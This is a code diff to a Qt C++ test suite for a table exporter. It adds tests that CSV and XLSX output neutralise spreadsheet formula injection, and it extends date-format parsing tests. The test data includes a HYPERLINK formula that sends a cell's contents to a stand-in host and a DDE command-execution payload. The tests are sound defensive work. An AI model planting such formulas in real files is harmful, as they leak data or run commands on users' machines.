@@ -75,6 +75,64 @@ private Q_SLOTS:
             QFile::permissions(path) & (QFile::ReadGroup | QFile::ReadOther | QFile::WriteOther), QFile::Permissions());
     }
 
+    // Text a spreadsheet would take for a formula (OWASP's CSV injection) is written as text:
+    // an apostrophe first, inside quotes. Numbers, negative ones too, stay numbers.
+    void csvTextNeverBecomesAFormula_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QByteArray>("field");
+        QTest::newRow("hyperlink") << QStringLiteral("=HYPERLINK(\"http://x.test/?d=\"&A2,\"Click\")")
+                                   << QByteArray("\"'=HYPERLINK(\"\"http://x.test/?d=\"\"&A2,\"\"Click\"\")\"");
+        QTest::newRow("plus") << QStringLiteral("+971501234567") << QByteArray("\"'+971501234567\"");
+        QTest::newRow("minus") << QStringLiteral("-2+3+cmd|' /C calc'!A0") << QByteArray("\"'-2+3+cmd|' /C calc'!A0\"");
+        QTest::newRow("at") << QStringLiteral("@SUM(1+1)*cmd") << QByteArray("\"'@SUM(1+1)*cmd\"");
+        QTest::newRow("tab") << QStringLiteral("\t=1+1") << QByteArray("\"'\t=1+1\"");
+        QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << QByteArray("\"'\r=1+1\"");
+        QTest::newRow("equals with a comma") << QStringLiteral("=1,2") << QByteArray("\"'=1,2\"");
+        QTest::newRow("inside is harmless") << QStringLiteral("a=b+c") << QByteArray("a=b+c");
+        QTest::newRow("after a blank") << QStringLiteral(" =1") << QByteArray(" =1");
+        QTest::newRow("apostrophe first") << QStringLiteral("'=1") << QByteArray("'=1");
+    }
+    void csvTextNeverBecomesAFormula()
+    {
+        QFETCH(QString, text);
+        QFETCH(QByteArray, field);
+        QTemporaryDir dir;
+        const QString path = dir.filePath("list.csv");
+        auto w = TableWriter::open(path, ExportFormat::Csv, columns);
+        // The same text in a Money column that cannot read it stays text, and is guarded too.
+        w->writeRow({text, -3, qlonglong(-12345), QDate(2026, 1, 2)});
+        w->writeRow({QStringLiteral("n"), QVariant(), text, QVariant()});
+        w->finish();
+        QCOMPARE(readAll(path),
+            QByteArray("Name,Visits,Balance,Date\r\n") + field + ",-3,-1.23,2026-01-02\r\n" + "n,," + field + ",\r\n");
+    }
+
+    // Workbook cells hold text as text: a formula-like name is a string cell, never a formula.
+    void xlsxTextNeverBecomesAFormula()
+    {
+        QTemporaryDir dir;
+        const QString path = dir.filePath("list.xlsx");
+        auto w = TableWriter::open(path, ExportFormat::Xlsx, columns);
+        const QString formula = QStringLiteral("=HYPERLINK(\"http://x.test/?d=\"&A2,\"Click\")");
+        w->writeRow({formula, 1, qlonglong(-5000), QDate(2026, 1, 2)});
+        w->writeRow({QStringLiteral("+971501234567"), 2, QStringLiteral("=1+1"), QDate(2026, 1, 3)});
+        w->finish();
+        QProcess python;
+        python.start(QStringLiteral("/usr/bin/python3"),
+            {QStringLiteral("-c"),
+                QStringLiteral("import sys, openpyxl\n"
+                               "for row in openpyxl.load_workbook(sys.argv[1]).active.iter_rows(min_row=2):\n"
+                               "    print('|'.join(c.data_type + ':' + str(c.value) for c in row))\n"),
+                path});
+        QVERIFY(python.waitForFinished(60000));
+        QCOMPARE(python.exitCode(), 0);
+        const QStringList lines = QString::fromUtf8(python.readAllStandardOutput()).split(u'\n', Qt::SkipEmptyParts);
+        QCOMPARE(lines.size(), 2);
+        QCOMPARE(lines[0], QStringLiteral("s:") + formula + QStringLiteral("|n:1|n:-0.5|d:2026-01-02 00:00:00"));
+        QCOMPARE(lines[1], QStringLiteral("s:+971501234567|n:2|s:=1+1|d:2026-01-03 00:00:00"));
+    }
+
     void xlsxCellsAreTyped()
     {
         QTemporaryDir dir;
@@ -121,22 +179,35 @@ private Q_SLOTS:
         QTest::addColumn<QString>("shown");
         QTest::addColumn<int>("type");
         QTest::addColumn<QVariant>("value");
-        QTest::newRow("money with thousands") << "1,234.50" << int(CellType::Money) << QVariant(qlonglong(12345000));
-        QTest::newRow("negative money") << "-0.05" << int(CellType::Money) << QVariant(qlonglong(-500));
-        QTest::newRow("not money") << "n/a" << int(CellType::Money) << QVariant(QStringLiteral("n/a"));
-        QTest::newRow("day/month/year") << "29/02/2024" << int(CellType::Date) << QVariant(QDate(2024, 2, 29));
-        QTest::newRow("iso date") << "2026-12-13" << int(CellType::Date) << QVariant(QDate(2026, 12, 13));
-        QTest::newRow("no such day") << "31/04/2026" << int(CellType::Date) << QVariant(QStringLiteral("31/04/2026"));
-        QTest::newRow("number") << "12.5" << int(CellType::Number) << QVariant(12.5);
-        QTest::newRow("text keeps zeros") << "00042" << int(CellType::Text) << QVariant(QStringLiteral("00042"));
-        QTest::newRow("empty") << "  " << int(CellType::Money) << QVariant();
+        QTest::addColumn<QString>("dateFormat");
+        QTest::newRow("money with thousands")
+            << "1,234.50" << int(CellType::Money) << QVariant(qlonglong(12345000)) << QString();
+        QTest::newRow("negative money") << "-0.05" << int(CellType::Money) << QVariant(qlonglong(-500)) << QString();
+        QTest::newRow("not money") << "n/a" << int(CellType::Money) << QVariant(QStringLiteral("n/a")) << QString();
+        QTest::newRow("day/month/year") << "29/02/2024" << int(CellType::Date) << QVariant(QDate(2024, 2, 29))
+                                        << QString();
+        QTest::newRow("iso date") << "2026-12-13" << int(CellType::Date) << QVariant(QDate(2026, 12, 13)) << QString();
+        QTest::newRow("no such day") << "31/04/2026" << int(CellType::Date) << QVariant(QStringLiteral("31/04/2026"))
+                                     << QString();
+        QTest::newRow("number") << "12.5" << int(CellType::Number) << QVariant(12.5) << QString();
+        QTest::newRow("text keeps zeros")
+            << "00042" << int(CellType::Text) << QVariant(QStringLiteral("00042")) << QString();
+        QTest::newRow("month first, as named")
+            << "3/1/2026" << int(CellType::Date) << QVariant(QDate(2026, 3, 1)) << "M/d/yyyy";
+        QTest::newRow("day first by default") << "3/1/2026" << int(CellType::Date) << QVariant(QDate(2026, 1, 3)) << "";
+        QTest::newRow("not in the named format")
+            << "2026-03-01" << int(CellType::Date) << QVariant(QStringLiteral("2026-03-01")) << "M/d/yyyy";
+        QTest::newRow("day month name") << "05 Jan 2026" << int(CellType::Date) << QVariant(QDate(2026, 1, 5))
+                                        << "dd MMM yyyy";
+        QTest::newRow("empty") << "  " << int(CellType::Money) << QVariant() << QString();
     }
     void shownTextBecomesTypedValues()
     {
         QFETCH(QString, shown);
         QFETCH(int, type);
         QFETCH(QVariant, value);
-        QCOMPARE(cellValue(shown, CellType(type)), value);
+        QFETCH(QString, dateFormat);
+        QCOMPARE(cellValue(shown, CellType(type), dateFormat), value);
     }
 
     // A paged grid exports its whole list, not only the rows it has fetched.
